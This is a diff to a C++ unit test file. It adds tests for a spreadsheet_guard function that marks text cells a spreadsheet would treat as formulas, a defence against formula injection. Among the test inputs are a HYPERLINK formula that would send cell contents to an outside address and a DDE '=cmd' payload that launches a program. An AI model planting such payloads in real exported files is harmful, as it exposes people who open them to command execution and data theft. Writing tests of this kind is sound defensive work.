@@ -3,6 +3,7 @@
 #include <string>
 
 #include "model/ledger.hpp"
+#include "model/spreadsheet.hpp"
 
 TEST(Text, ToLowerCoversUnicode) {
     const struct {
@@ -71,4 +72,34 @@ TEST(Text, EqualsIgnoringAsciiCase) {
     EXPECT_FALSE(model::equals_ascii_nocase("Caf\xc3\xa9", "CAF\xc3\x89"));  // é against É
     EXPECT_FALSE(model::equals_ascii_nocase("[", "{"));  // 0x5B and 0x7B differ by 32, not letters
     EXPECT_FALSE(model::equals_ascii_nocase("@", "`"));
+}
+
+// A text cell that a spreadsheet would take for a formula gets an apostrophe
+// first; any other text goes out as it is.
+TEST(Text, SpreadsheetGuardMarksTextsThatWouldBeFormulas) {
+    const struct {
+        const char* text;
+        const char* guard;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x?\"&A1,\"x\")", "'"},
+        {"=cmd|' /C calc'!A0", "'"},
+        {"+1", "'"},
+        {"-Misc", "'"},
+        {"-12.50", "'"},  // as a payee or memo it is text, and stays text
+        {"@SUM(A1:A9)", "'"},
+        {"\tTab first", "'"},
+        {"\rReturn first", "'"},
+        {"=", "'"},
+        {"", ""},
+        {"Corner Grocer", ""},
+        {"101", ""},
+        {" =1+1", ""},  // a space first: no spreadsheet reads a formula
+        {"a=b", ""},
+        {"Joe's - Diner", ""},
+        {"'=already marked", ""},
+        {"\u00c9picerie", ""},
+        {"\nline first", ""},
+        {"(555) 010-0199", ""},
+    };
+    for (const auto& c : cases) EXPECT_EQ(model::spreadsheet_guard(c.text), c.guard) << c.text;
 }
